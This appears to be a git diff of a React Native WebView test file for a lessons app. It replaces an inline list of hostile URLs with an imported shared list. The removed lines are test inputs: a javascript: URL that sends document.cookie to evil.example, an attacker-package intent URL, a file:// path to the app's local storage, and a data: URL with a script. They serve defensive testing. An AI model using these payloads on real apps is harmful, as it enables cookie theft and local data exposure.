@@ -3,6 +3,7 @@ import type { ComponentProps } from 'react';
 import type { WebView as LibraryWebView } from 'react-native-webview';
 
 import { setupStandin } from '@/test/standin';
+import { NON_WEB_ADDRESSES } from '@/test/webPages';
 
 import { lessonParams, openLesson } from './lessonTesting';
 
@@ -28,12 +29,7 @@ beforeEach(() => {
 });
 
 const ASHA = '731905';
-const HOSTILE = [
-  'intent://pay.example#Intent;scheme=upi;package=com.attacker;end',
-  'javascript:fetch("https://evil.example/?"+document.cookie)',
-  'file:///data/data/org.lumoramethod.app/shared_prefs/RCTAsyncLocalStorage.xml',
-  'data:text/html,<script>alert(1)</script>',
-];
+const HOSTILE = NON_WEB_ADDRESSES;
 const LESSONS = [
   ['video page', 'posture-for-sitting'],
   ['document viewer', 'practice-journal'],
